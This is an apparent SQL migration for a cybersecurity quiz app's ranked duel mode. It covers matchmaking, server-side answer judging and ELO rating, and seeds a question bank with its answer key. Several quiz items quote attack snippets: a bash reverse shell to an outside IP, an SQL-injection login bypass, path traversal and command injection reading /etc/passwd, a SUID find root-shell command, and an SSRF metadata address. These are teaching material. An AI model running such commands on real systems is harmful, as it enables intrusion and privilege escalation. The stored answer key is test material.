-- Ranked play: the match-making queue, matches, the server's duel question
-- bank with its answer key, each match's questions and answers, and the
-- procedures the app calls. The server decides pairing, questions, judging,
-- scores and ratings; the app only shows what these procedures answer.
--
-- Timing, all by the server clock:
--   * a match accepts answers until `deadline_at` (creation + 80 s: the
--     loading, the 2.5 s versus view and the 60 s battle, with slack);
--   * a player is done once they answered every question or asked for the
--     result; the result is settled when both are done or the deadline has
--     passed, and until then `finalize_match` answers `pending` with no
--     figures, so a client asks again (it never gets a provisional result);
--   * abandonment is granted only when the opponent has shown no activity
--     (a question fetch, an answer, a result request) for 20 s.

-- ---------------------------------------------------------------------------
-- The queue: one row per waiting player. Players see and delete only their
-- own row; entering goes through find_or_create_match.

create table public.matchmaking_queue (
  user_id uuid primary key references auth.users (id) on delete cascade,
  elo integer not null default 100,
  queued_at timestamptz not null default clock_timestamp(),
  last_seen_at timestamptz not null default clock_timestamp()
);

create index matchmaking_queue_queued_at_idx on public.matchmaking_queue (queued_at);

alter table public.matchmaking_queue enable row level security;
revoke all on table public.matchmaking_queue from anon, authenticated;
grant select, delete on table public.matchmaking_queue to authenticated;

create policy "matchmaking_queue: a player reads their own row"
  on public.matchmaking_queue for select to authenticated
  using (user_id = (select auth.uid()));

create policy "matchmaking_queue: a player leaves only their own row"
  on public.matchmaking_queue for delete to authenticated
  using (user_id = (select auth.uid()));

-- ---------------------------------------------------------------------------
-- Matches. The two players read their own matches; the result columns are
-- written only by the settlement below.

create table public.matches (
  id uuid primary key default gen_random_uuid(),
  p1_id uuid not null references auth.users (id) on delete cascade,
  p2_id uuid references auth.users (id) on delete cascade,
  status text not null default 'active',
  created_at timestamptz not null default clock_timestamp(),
  deadline_at timestamptz not null default clock_timestamp() + interval '80 seconds',
  p1_elo_before integer not null default 100,
  p2_elo_before integer not null default 100,
  p1_started_at timestamptz,
  p2_started_at timestamptz,
  p1_seen_at timestamptz not null default clock_timestamp(),
  p2_seen_at timestamptz not null default clock_timestamp(),
  p1_done_at timestamptz,
  p2_done_at timestamptz,
  winner_id uuid references auth.users (id) on delete set null,
  p1_score integer,
  p2_score integer,
  p1_delta integer,
  p2_delta integer,
  finalized_at timestamptz,
  constraint matches_distinct_players check (p2_id is null or p2_id <> p1_id),
  constraint matches_status check (status in ('active', 'completed', 'abandoned', 'forfeited'))
);

comment on table public.matches is 'One ranked 1v1 match; its result is settled once, by the server.';

create index matches_p1_active_idx on public.matches (p1_id) where finalized_at is null;
create index matches_p2_active_idx on public.matches (p2_id) where finalized_at is null;

alter table public.matches enable row level security;
revoke all on table public.matches from anon, authenticated;
grant select on table public.matches to authenticated;

create policy "matches: the players read their own matches"
  on public.matches for select to authenticated
  using ((select auth.uid()) in (p1_id, p2_id));

-- ---------------------------------------------------------------------------
-- The question bank, with its answer key. Nobody reads it over the API: a
-- match's questions are handed out by get_match_questions without the key.

create table public.duel_bank (
  id text primary key,
  category text not null,
  min_elo integer not null default 0,
  question text not null,
  code_snippet text not null default '',
  options jsonb not null,
  correct_index integer not null,
  active boolean not null default true,
  constraint duel_bank_options check (jsonb_typeof(options) = 'array' and jsonb_array_length(options) between 2 and 6),
  constraint duel_bank_correct check (correct_index >= 0 and correct_index < jsonb_array_length(options))
);

alter table public.duel_bank enable row level security;
revoke all on table public.duel_bank from anon, authenticated;

-- One match's questions in their order, with the options as delivered (the
-- same shuffle for both players) and the key in that order.
create table public.match_questions (
  match_id uuid not null references public.matches (id) on delete cascade,
  question_order integer not null,
  question_id text not null references public.duel_bank (id),
  options jsonb not null,
  correct_index integer not null,
  primary key (match_id, question_order),
  unique (match_id, question_id)
);

alter table public.match_questions enable row level security;
revoke all on table public.match_questions from anon, authenticated;

-- Each player's first and only answer to each question of a match.
create table public.match_answers (
  match_id uuid not null references public.matches (id) on delete cascade,
  user_id uuid not null references auth.users (id) on delete cascade,
  question_id text not null,
  answer_index integer not null,
  is_correct boolean not null,
  elapsed_ms integer not null,
  answered_at timestamptz not null default clock_timestamp(),
  primary key (match_id, user_id, question_id)
);

alter table public.match_answers enable row level security;
revoke all on table public.match_answers from anon, authenticated;

-- ---------------------------------------------------------------------------
-- The bank: the arena's duel questions, the correct option stored first
-- (the options are shuffled for every match).

insert into public.duel_bank (id, category, min_elo, question, code_snippet, options, correct_index) values
  ('pvp_b1', 'Linux', 0, 'Which command prints the absolute path of the directory your shell is currently working in?', 'analyst@soc:~/logs$ [COMMAND]
/home/analyst/logs', '["pwd","cd","ls","echo $SHELL"]'::jsonb, 0),
  ('pvp_b2', 'Linux', 0, 'Which ls option also lists hidden entries, such as .bashrc, whose names begin with a dot?', '$ ls [FLAG] /home/analyst', '["-a","-l","-h","-R"]'::jsonb, 0),
  ('pvp_b3', 'Linux', 0, 'After running this command, which permissions does the owning group have on deploy.sh?', '$ chmod 750 deploy.sh', '["Read and execute","Read, write and execute","Read only","No permissions"]'::jsonb, 0),
  ('pvp_b4', 'Linux', 0, 'Which command prints the name of the user that the current shell session is running as?', '$ [COMMAND]
analyst', '["whoami","hostname","uname","pwd"]'::jsonb, 0),
  ('pvp_b5', 'Networking', 0, 'A firewall rule must allow remote administration over SSH. Which TCP port does SSH use by default?', 'allow tcp from any to 10.0.0.5 port [PORT]', '["22","23","21","3389"]'::jsonb, 0),
  ('pvp_b6', 'Networking', 0, 'Which TCP port does a web server listen on by default for HTTPS, that is, HTTP over TLS?', 'https://portal.example.com:[PORT]/login', '["443","80","8080","993"]'::jsonb, 0),
  ('pvp_b7', 'Web Security', 0, 'A browser requests an admin page without valid credentials. Which status code asks it to authenticate?', 'GET /admin HTTP/1.1
HTTP/1.1 [CODE]
WWW-Authenticate: Basic realm="admin"', '["401","403","404","500"]'::jsonb, 0),
  ('pvp_b8', 'Networking', 0, 'Which of these IPv4 addresses belongs to one of the private ranges defined in RFC 1918?', 'Task: pick the address that is not routed on the public internet', '["172.20.14.7","172.32.0.5","192.169.1.10","11.0.0.1"]'::jsonb, 0),
  ('pvp_b9', 'Security Concepts', 0, 'A flood of requests takes the web shop offline and customers cannot reach it. Which security goal is attacked?', 'ALERT: 2.1M req/s from 40k IPs -> shop.example.com', '["Availability","Integrity","Confidentiality","Non-repudiation"]'::jsonb, 0),
  ('pvp_b10', 'Networking', 0, 'Which tool sends ICMP echo requests to check whether a remote host is reachable on the network?', '$ [COMMAND] -c 4 10.0.0.1
64 bytes from 10.0.0.1: icmp_seq=1 ttl=64', '["ping","netstat","nslookup","curl"]'::jsonb, 0),
  ('pvp_b11', 'Social Engineering', 0, 'An e-mail to a payroll clerk names her manager and a real supplier and asks her to change its bank details. What is it?', 'From: j.rossi@supp1ier-invoices.com
To: anna.b@corp.example', '["Spear phishing","Watering hole attack","Vishing","Pharming"]'::jsonb, 0),
  ('pvp_b12', 'Networking', 0, 'Which protocol translates a host name such as mail.example.com into the IP address of that host?', '$ nslookup mail.example.com
Address: 203.0.113.25', '["DNS","DHCP","ARP","SNMP"]'::jsonb, 0),
  ('pvp_m1', 'Reconnaissance', 1200, 'Which Nmap option runs a TCP SYN (half-open) scan that never completes the three-way handshake?', '# nmap [FLAG] -p 1-1024 10.0.0.0/24', '["-sS","-sT","-sU","-sV"]'::jsonb, 0),
  ('pvp_m2', 'Web Security', 1200, 'Which HTTP response header, with the value shown, forbids every page, the site''s own included, from embedding this one?', 'HTTP/1.1 200 OK
[HEADER]: DENY', '["X-Frame-Options","X-Content-Type-Options","Strict-Transport-Security","Referrer-Policy"]'::jsonb, 0),
  ('pvp_m3', 'Networking', 1200, 'In a TCP three-way handshake, which segment does the server send back after the client''s first SYN?', '10:01:02 10.0.0.9.51234 > 10.0.0.5.443: Flags [S]', '["SYN-ACK","ACK","RST","FIN-ACK"]'::jsonb, 0),
  ('pvp_m4', 'Linux', 1200, 'The listing shows an s in the group''s execute position of this directory. Which special permission is set?', 'drwxrwsr-x 2 root devs 4096 Mar 3 09:12 share', '["SetGID","SetUID","Sticky bit","Append-only attribute"]'::jsonb, 0),
  ('pvp_m5', 'Network Attacks', 1200, 'Forged replies map the gateway''s IP address to the attacker''s MAC on every host of the LAN. What attack is this?', '$ arp -a
? (192.168.1.1) at 00:0c:29:aa:bb:cc [ether] on eth0', '["ARP cache poisoning","DNS cache poisoning","MAC flooding","DHCP starvation"]'::jsonb, 0),
  ('pvp_m6', 'Web Security', 1200, 'Which user name makes this login query skip the password check by commenting out the rest of the line?', 'SELECT * FROM users WHERE name=''[INPUT]'' AND pass=''x''', '["admin''-- -","admin\"-- -","admin-- -","admin'' AND ''1''=''2"]'::jsonb, 0),
  ('pvp_m7', 'Web Security', 1200, 'A JSON Web Token is made of three parts separated by dots. Which parts are they, in their order?', 'eyJhbGciOiJIUzI1NiJ9.eyJpZCI6NDJ9.dW_SvwQIfAQe9WGOqvCuWxekPFMeZR4dzRq6PdkSC6c', '["Header, payload, signature","Payload, header, signature","Header, signature, payload","Key ID, claims, checksum"]'::jsonb, 0),
  ('pvp_m8', 'Web Security', 1200, 'Which cookie attribute stops page scripts from reading the session cookie through document.cookie?', 'Set-Cookie: sid=9f2c1e; Secure; [ATTRIBUTE]; Path=/', '["HttpOnly","SameSite=Lax","Domain=example.com","Max-Age=3600"]'::jsonb, 0),
  ('pvp_m9', 'Network Defence', 1200, 'Which defence lets a server keep answering new SYNs during a SYN flood without storing half-open state?', 'tcp 0 0 10.0.0.8:443  SYN_RECV  (x 65535, backlog full)', '["SYN cookies","TCP keepalive","Nagle''s algorithm","TCP window scaling"]'::jsonb, 0),
  ('pvp_m10', 'Exploitation', 1200, 'Why does an attacker choose a reverse shell rather than a bind shell against a host behind a firewall?', 'victim$ bash -i >& /dev/tcp/198.51.100.7/4444 0>&1', '["The victim connects outward, which firewalls usually allow","Bash encrypts /dev/tcp traffic, so the firewall cannot read it","The listener gets root rights on the victim whatever the user","The shell keeps running after the victim host is rebooted"]'::jsonb, 0),
  ('pvp_m11', 'Web Security', 1200, 'Which value of the file parameter tries to read the system password file through path traversal?', 'GET /download?file=[PAYLOAD] HTTP/1.1', '["../../../../etc/passwd","<script>alert(1)</script>","'' OR 1=1-- -","; cat /etc/passwd"]'::jsonb, 0),
  ('pvp_m12', 'Traffic Analysis', 1200, 'Which Wireshark display filter shows only the HTTP traffic sent to or from the host 10.0.0.5?', 'Apply a display filter ... [FILTER]', '["ip.addr == 10.0.0.5 && http","host 10.0.0.5 and port 80","ip.src == 10.0.0.5 || tcp","ip.dst == 10.0.0.5 && dns"]'::jsonb, 0),
  ('pvp_a1', 'Exploitation', 1600, 'In a 64-bit x86 stack buffer overflow, which register does the attacker aim to control to redirect execution?', '(gdb) info registers
[REGISTER]  0x0000414141414141', '["RIP","RSP","RAX","RBP"]'::jsonb, 0),
  ('pvp_a2', 'Cryptography', 1600, 'An RSA public key publishes n and e. The secrecy of the private key rests on the hardness of which problem?', '$ ssh-keygen -t rsa -b 4096
public key: (n, e)   private key: d', '["Factoring large integers","Computing discrete logarithms","Finding hash collisions","Solving the knapsack problem"]'::jsonb, 0),
  ('pvp_a3', 'Cloud Security', 1600, 'An SSRF flaw makes the server fetch any URL. Which address reaches the cloud instance metadata service?', 'POST /api/preview {"url": "http://[ADDRESS]/latest/meta-data/"}', '["169.254.169.254","127.0.0.53","10.0.0.1","192.0.2.1"]'::jsonb, 0),
  ('pvp_a4', 'Exploit Mitigation', 1600, 'Which defence loads the stack, heap and shared libraries at different addresses on every run of a program?', 'run 1: libc @ 0x7f3a1c200000
run 2: libc @ 0x7f91e4a00000', '["ASLR","DEP / NX bit","Stack canaries","Full RELRO"]'::jsonb, 0),
  ('pvp_a5', 'Exploitation', 1600, 'With a non-executable stack, the exploit chains short code sequences that each end in ret. What is this technique?', '0x401a3c: pop rdi ; ret
0x40117e: pop rsi ; pop r15 ; ret', '["Return-oriented programming","Heap spraying","Shellcode injection","Format string attack"]'::jsonb, 0),
  ('pvp_a6', 'Secure Coding', 1600, 'A setuid program checks a path with access(), then opens it. Which flaw lets an attacker swap the file in between?', 'if (access(path, W_OK) == 0)
    fd = open(path, O_WRONLY);', '["TOCTOU race condition","Integer overflow","Use-after-free","Off-by-one error"]'::jsonb, 0),
  ('pvp_a7', 'Privilege Escalation', 1600, 'A search for SUID files lists /usr/bin/find, owned by root. Which command abuses it to get a root shell?', '$ find / -perm -4000 -type f 2>/dev/null
/usr/bin/find', '["find . -exec /bin/sh -p \\; -quit","find / -name sh -exec ls -l {} \\;","sudo -l /usr/bin/find","chmod u+s /bin/sh"]'::jsonb, 0),
  ('pvp_a8', 'Cryptography', 1600, 'For CBC ciphertexts the server answers bad padding differently from a bad MAC. Which attack does this enable?', 'POST /token -> 500 PaddingException
POST /token -> 403 BadSignature', '["Padding oracle attack","Length extension attack","Birthday attack","Downgrade attack"]'::jsonb, 0),
  ('pvp_a9', 'Active Directory', 1600, 'SMB signing is not required on the file servers. Which attack forwards a victim''s authentication attempt to them in real time?', '[*] 10.0.0.20:445  Message signing: disabled', '["NTLM relay","Pass-the-hash","Pass-the-ticket","Offline NTLMv2 cracking"]'::jsonb, 0),
  ('pvp_a10', 'Network Attacks', 1600, 'An AS originates a more specific prefix of another network''s address block and draws its traffic. What is this?', 'announce 203.0.113.0/25 origin AS64512 (holder: AS64500)', '["BGP route hijacking","BGP route leak","AS path prepending","ICMP redirect attack"]'::jsonb, 0)
;

-- ---------------------------------------------------------------------------
-- Internal helpers: not callable over the API.

-- The caller, who must be signed in with a confirmed e-mail and own a profile.
create or replace function public.ranked_caller()
returns uuid
language plpgsql
stable
security definer
set search_path = ''
as $$
declare
  uid uuid := auth.uid();
  confirmed timestamptz;
begin
  if uid is null then
    raise exception 'Authentication required for ranked play' using errcode = '42501';
  end if;
  select u.email_confirmed_at into confirmed from auth.users u where u.id = uid;
  if confirmed is null then
    raise exception 'Email verification required for ranked play' using errcode = '42501';
  end if;
  if not exists (select 1 from public.profiles p where p.id = uid) then
    raise exception 'No player profile for this account' using errcode = '42501';
  end if;
  return uid;
end
$$;

-- How far apart two ratings may be to pair, after that many seconds of waiting.
create or replace function public.ranked_band(p_wait_seconds numeric)
returns integer
language sql
immutable
parallel safe
set search_path = ''
as $$
  select least(1000, 100 + 25 * greatest(0, floor(coalesce(p_wait_seconds, 0))))::integer
$$;

-- The caller's match that is still being played: not settled, before its
-- deadline, and not yet declared done by the caller.
create or replace function public.ranked_live_match(p_user uuid)
returns uuid
language sql
stable
security definer
set search_path = ''
as $$
  select m.id from public.matches m
   where m.finalized_at is null and m.deadline_at > now()
     and ((m.p1_id = p_user and m.p1_done_at is null) or (m.p2_id = p_user and m.p2_done_at is null))
   order by m.created_at desc
   limit 1
$$;

-- A new match for two players, p1 the earlier waiter, with five questions
-- chosen for their mean rating and options shuffled once for both.
create or replace function public.ranked_create_match(p_p1 uuid, p_p2 uuid)
returns uuid
language plpgsql
security definer
set search_path = ''
as $$
declare
  e1 integer;
  e2 integer;
  mean integer;
  mid uuid;
  q record;
  ord integer := 0;
  opts jsonb;
  key integer;
begin
  select p.elo into e1 from public.profiles p where p.id = p_p1;
  select p.elo into e2 from public.profiles p where p.id = p_p2;
  mean := (coalesce(e1, 100) + coalesce(e2, 100)) / 2;
  insert into public.matches (p1_id, p2_id, p1_elo_before, p2_elo_before)
  values (p_p1, p_p2, coalesce(e1, 100), coalesce(e2, 100))
  returning id into mid;

  for q in
    select b.id, b.options, b.correct_index from public.duel_bank b
     where b.active and b.min_elo <= greatest(mean, 0)
     order by random()
     limit 5
  loop
    ord := ord + 1;
    with t as materialized (
      select o.value, (o.ordinality - 1)::integer as idx, random() as r
        from jsonb_array_elements(q.options) with ordinality as o (value, ordinality)
    )
    select (select jsonb_agg(t.value order by t.r) from t),
           (select s.pos from (select t.idx, (row_number() over (order by t.r) - 1)::integer as pos from t) s where s.idx = q.correct_index)
      into opts, key;
    insert into public.match_questions (match_id, question_order, question_id, options, correct_index)
    values (mid, ord, q.id, opts, key);
  end loop;
  return mid;
end
$$;

-- Pairs the queued caller with the longest-waiting player in range, if any.
-- Runs under the pairing lock taken by the two queue procedures.
create or replace function public.ranked_try_pair(p_user uuid)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  me public.matchmaking_queue;
  other public.matchmaking_queue;
  mid uuid;
begin
  select * into me from public.matchmaking_queue where user_id = p_user for update;
  if not found then
    return jsonb_build_object('status', 'idle', 'match_id', null);
  end if;
  select * into other from public.matchmaking_queue o
   where o.user_id <> p_user
     and o.last_seen_at > now() - interval '15 seconds'
     and abs(o.elo - me.elo) <= public.ranked_band(extract(epoch from now() - least(o.queued_at, me.queued_at)))
   order by o.queued_at, o.user_id
   limit 1
   for update skip locked;
  if not found then
    return jsonb_build_object('status', 'queued', 'match_id', null);
  end if;
  if other.queued_at <= me.queued_at then
    mid := public.ranked_create_match(other.user_id, p_user);
  else
    mid := public.ranked_create_match(p_user, other.user_id);
  end if;
  delete from public.matchmaking_queue where user_id in (p_user, other.user_id);
  return jsonb_build_object('status', 'matched', 'match_id', mid);
end
$$;

-- The match row, locked, when the caller plays in it; otherwise an error.
create or replace function public.ranked_match_of(p_match_id uuid, p_user uuid)
returns public.matches
language plpgsql
security definer
set search_path = ''
as $$
declare
  m public.matches;
begin
  if p_match_id is null then
    raise exception 'p_match_id is required' using errcode = '22023';
  end if;
  select * into m from public.matches where id = p_match_id for update;
  if not found or p_user is distinct from m.p1_id and p_user is distinct from m.p2_id then
    raise exception 'Not a player of this match' using errcode = '42501';
  end if;
  return m;
end
$$;

create or replace function public.ranked_result(m public.matches)
returns jsonb
language sql
immutable
set search_path = ''
as $$
  select jsonb_build_object(
    'status', m.status,
    'winner_id', m.winner_id,
    'p1_score', m.p1_score,
    'p2_score', m.p2_score,
    'p1_delta', m.p1_delta,
    'p2_delta', m.p2_delta
  )
$$;

-- Has this player answered every question of the match?
create or replace function public.ranked_answered_all(p_match_id uuid, p_user uuid)
returns boolean
language sql
stable
security definer
set search_path = ''
as $$
  select (select count(*) from public.match_answers a where a.match_id = p_match_id and a.user_id = p_user)
       >= (select count(*) from public.match_questions q where q.match_id = p_match_id)
$$;

-- Settles a match once: scores are correct answers, the winner is the higher
-- score (or the one given), ratings move by ELO with K = 32 and a floor of 100.
create or replace function public.ranked_settle(p_match_id uuid, p_status text, p_winner uuid, p_winner_given boolean)
returns public.matches
language plpgsql
security definer
set search_path = ''
as $$
declare
  m public.matches;
  s1 integer;
  s2 integer;
  winner uuid;
  r1 integer;
  r2 integer;
  expected1 double precision;
  outcome1 double precision;
  raw integer;
  n1 integer;
  n2 integer;
begin
  select * into m from public.matches where id = p_match_id for update;
  if m.finalized_at is not null then
    return m;
  end if;
  select count(*) filter (where a.is_correct and a.user_id = m.p1_id),
         count(*) filter (where a.is_correct and a.user_id = m.p2_id)
    into s1, s2
    from public.match_answers a where a.match_id = m.id;

  if p_winner_given then
    winner := p_winner;
  elsif s1 > s2 then
    winner := m.p1_id;
  elsif s2 > s1 then
    winner := m.p2_id;
  else
    winner := null;
  end if;

  if m.p2_id is null then
    n1 := 0;
    n2 := 0;
  else
    -- Both rows locked in one order, so two settlements never wait on each other.
    perform 1 from public.profiles p where p.id in (m.p1_id, m.p2_id) order by p.id for update;
    select p.elo into r1 from public.profiles p where p.id = m.p1_id;
    select p.elo into r2 from public.profiles p where p.id = m.p2_id;
    r1 := coalesce(r1, m.p1_elo_before);
    r2 := coalesce(r2, m.p2_elo_before);
    expected1 := 1.0 / (1.0 + power(10.0, (r2 - r1) / 400.0));
    outcome1 := case when winner = m.p1_id then 1.0 when winner = m.p2_id then 0.0 else 0.5 end;
    raw := round(32 * (outcome1 - expected1))::integer;
    n1 := greatest(100, r1 + raw) - r1;
    n2 := greatest(100, r2 - raw) - r2;
    update public.profiles set elo = r1 + n1 where id = m.p1_id and n1 <> 0;
    update public.profiles set elo = r2 + n2 where id = m.p2_id and n2 <> 0;
  end if;

  update public.matches set
    status = p_status,
    winner_id = winner,
    p1_score = s1,
    p2_score = s2,
    p1_delta = n1,
    p2_delta = n2,
    finalized_at = now()
  where id = m.id
  returning * into m;
  return m;
end
$$;

revoke all on function public.ranked_caller() from public, anon, authenticated;
revoke all on function public.ranked_live_match(uuid) from public, anon, authenticated;
revoke all on function public.ranked_create_match(uuid, uuid) from public, anon, authenticated;
revoke all on function public.ranked_try_pair(uuid) from public, anon, authenticated;
revoke all on function public.ranked_match_of(uuid, uuid) from public, anon, authenticated;
revoke all on function public.ranked_answered_all(uuid, uuid) from public, anon, authenticated;
revoke all on function public.ranked_settle(uuid, text, uuid, boolean) from public, anon, authenticated;

-- ---------------------------------------------------------------------------
-- The procedures the app calls.

-- Enters the queue, or pairs at once with a waiting player in range.
create or replace function public.find_or_create_match()
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  mid uuid;
  my_elo integer;
begin
  -- One pairing at a time: nobody can be taken by two pairings at once.
  perform pg_advisory_xact_lock(hashtext('public.ranked_pairing'));
  delete from public.matchmaking_queue where last_seen_at < now() - interval '60 seconds';
  mid := public.ranked_live_match(uid);
  if mid is not null then
    delete from public.matchmaking_queue where user_id = uid;
    return jsonb_build_object('status', 'matched', 'match_id', mid);
  end if;
  select p.elo into my_elo from public.profiles p where p.id = uid;
  insert into public.matchmaking_queue as q (user_id, elo) values (uid, my_elo)
  on conflict (user_id) do update set elo = excluded.elo, last_seen_at = clock_timestamp();
  return public.ranked_try_pair(uid);
end
$$;

-- Asks whether the caller has been paired; tries again with the wider band.
create or replace function public.poll_matchmaking()
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  mid uuid;
begin
  perform pg_advisory_xact_lock(hashtext('public.ranked_pairing'));
  mid := public.ranked_live_match(uid);
  if mid is not null then
    delete from public.matchmaking_queue where user_id = uid;
    return jsonb_build_object('status', 'matched', 'match_id', mid);
  end if;
  update public.matchmaking_queue set last_seen_at = clock_timestamp() where user_id = uid;
  if not found then
    return jsonb_build_object('status', 'idle', 'match_id', null);
  end if;
  return public.ranked_try_pair(uid);
end
$$;

-- The match's questions in order, without the answer key.
create or replace function public.get_match_questions(p_match_id uuid)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  m public.matches := public.ranked_match_of(p_match_id, uid);
begin
  if uid = m.p1_id then
    update public.matches set p1_started_at = coalesce(p1_started_at, now()), p1_seen_at = now() where id = m.id;
  else
    update public.matches set p2_started_at = coalesce(p2_started_at, now()), p2_seen_at = now() where id = m.id;
  end if;
  return coalesce((
    select jsonb_agg(jsonb_build_object(
             'id', q.question_id,
             'category', b.category,
             'question', b.question,
             'code_snippet', b.code_snippet,
             'options', q.options,
             'question_order', q.question_order
           ) order by q.question_order)
      from public.match_questions q
      join public.duel_bank b on b.id = q.question_id
     where q.match_id = m.id
  ), '[]'::jsonb);
end
$$;

-- Judges the caller's first answer to one question of the match.
create or replace function public.submit_answer(p_match_id uuid, p_question_id text, p_answer_index integer)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  m public.matches := public.ranked_match_of(p_match_id, uid);
  is_p1 boolean := uid = m.p1_id;
  q public.match_questions;
  since timestamptz;
  elapsed integer;
  correct boolean;
  answers integer;
begin
  if m.finalized_at is not null then
    raise exception 'The match is over' using errcode = 'P0001';
  end if;
  if now() > m.deadline_at then
    raise exception 'The answer came after the match deadline' using errcode = 'P0001';
  end if;
  if (case when is_p1 then m.p1_done_at else m.p2_done_at end) is not null then
    raise exception 'The result was already requested; no more answers are taken' using errcode = 'P0001';
  end if;
  select * into q from public.match_questions where match_id = m.id and question_id = p_question_id;
  if not found then
    raise exception 'That question is not part of this match' using errcode = '22023';
  end if;
  if p_answer_index is null or p_answer_index < 0 or p_answer_index >= jsonb_array_length(q.options) then
    raise exception 'The answer index is out of range' using errcode = '22023';
  end if;
  if exists (select 1 from public.match_answers a where a.match_id = m.id and a.user_id = uid and a.question_id = q.question_id) then
    raise exception 'That question was already answered' using errcode = 'P0001';
  end if;

  select max(a.answered_at) into since from public.match_answers a where a.match_id = m.id and a.user_id = uid;
  since := coalesce(since, case when is_p1 then m.p1_started_at else m.p2_started_at end, m.created_at);
  elapsed := greatest(0, least(2147483647, floor(extract(epoch from now() - since) * 1000)))::integer;
  correct := p_answer_index = q.correct_index;
  insert into public.match_answers (match_id, user_id, question_id, answer_index, is_correct, elapsed_ms, answered_at)
  values (m.id, uid, q.question_id, p_answer_index, correct, elapsed, now());
  if is_p1 then
    update public.matches set p1_seen_at = now() where id = m.id;
  else
    update public.matches set p2_seen_at = now() where id = m.id;
  end if;
  select count(*) into answers from public.match_answers a where a.match_id = m.id and a.question_id = q.question_id;
  return jsonb_build_object(
    'is_correct', correct,
    'elapsed_ms', elapsed,
    'both_answered', answers >= 2,
    'question_index', q.question_order - 1
  );
end
$$;

-- The result, once both players are done or the deadline has passed; until
-- then `pending` with a hint of when to ask again, and no figures.
create or replace function public.finalize_match(p_match_id uuid)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  m public.matches := public.ranked_match_of(p_match_id, uid);
  p1_done boolean;
  p2_done boolean;
begin
  if m.finalized_at is not null then
    return public.ranked_result(m);
  end if;
  if uid = m.p1_id then
    update public.matches set p1_done_at = coalesce(p1_done_at, now()), p1_seen_at = now() where id = m.id returning * into m;
  else
    update public.matches set p2_done_at = coalesce(p2_done_at, now()), p2_seen_at = now() where id = m.id returning * into m;
  end if;
  p1_done := m.p1_done_at is not null or public.ranked_answered_all(m.id, m.p1_id);
  p2_done := m.p2_id is null or m.p2_done_at is not null or public.ranked_answered_all(m.id, m.p2_id);
  if (p1_done and p2_done) or now() >= m.deadline_at then
    return public.ranked_result(public.ranked_settle(m.id, 'completed', null, false));
  end if;
  return jsonb_build_object(
    'status', 'pending',
    'retry_after_ms', 750,
    'deadline_ms', greatest(0, floor(extract(epoch from m.deadline_at - now()) * 1000))::integer
  );
end
$$;

-- Settles a match whose opponent has gone: granted only after 20 s without
-- any sign of the opponent; the caller then wins.
create or replace function public.finalize_abandoned_match(p_match_id uuid)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  m public.matches := public.ranked_match_of(p_match_id, uid);
  is_p1 boolean := uid = m.p1_id;
  opponent uuid;
  opponent_seen timestamptz;
  opponent_done boolean;
begin
  if m.finalized_at is not null then
    return public.ranked_result(m);
  end if;
  if is_p1 then
    update public.matches set p1_seen_at = now() where id = m.id;
    opponent := m.p2_id;
    opponent_seen := m.p2_seen_at;
    opponent_done := m.p2_done_at is not null;
  else
    update public.matches set p2_seen_at = now() where id = m.id;
    opponent := m.p1_id;
    opponent_seen := m.p1_seen_at;
    opponent_done := m.p1_done_at is not null;
  end if;
  if opponent is not null and opponent_seen > now() - interval '20 seconds' then
    raise exception 'The opponent is still active' using errcode = 'P0001';
  end if;
  -- An opponent who finished and then left has not abandoned: the scores decide.
  if opponent is null or opponent_done or public.ranked_answered_all(m.id, opponent) then
    return public.ranked_result(public.ranked_settle(m.id, 'completed', null, false));
  end if;
  return public.ranked_result(public.ranked_settle(m.id, 'abandoned', uid, true));
end
$$;

-- The caller gives the match up; the opponent wins.
create or replace function public.forfeit_match(p_match_id uuid)
returns jsonb
language plpgsql
security definer
set search_path = ''
as $$
declare
  uid uuid := public.ranked_caller();
  m public.matches := public.ranked_match_of(p_match_id, uid);
begin
  if m.finalized_at is null then
    m := public.ranked_settle(m.id, 'forfeited', case when uid = m.p1_id then m.p2_id else m.p1_id end, true);
  end if;
  return jsonb_build_object('status', m.status, 'winner_id', m.winner_id);
end
$$;

revoke all on function public.find_or_create_match() from public, anon;
revoke all on function public.poll_matchmaking() from public, anon;
revoke all on function public.get_match_questions(uuid) from public, anon;
revoke all on function public.submit_answer(uuid, text, integer) from public, anon;
revoke all on function public.finalize_match(uuid) from public, anon;
revoke all on function public.finalize_abandoned_match(uuid) from public, anon;
revoke all on function public.forfeit_match(uuid) from public, anon;
grant execute on function public.find_or_create_match() to authenticated;
grant execute on function public.poll_matchmaking() to authenticated;
grant execute on function public.get_match_questions(uuid) to authenticated;
grant execute on function public.submit_answer(uuid, text, integer) to authenticated;
grant execute on function public.finalize_match(uuid) to authenticated;
grant execute on function public.finalize_abandoned_match(uuid) to authenticated;
grant execute on function public.forfeit_match(uuid) to authenticated;
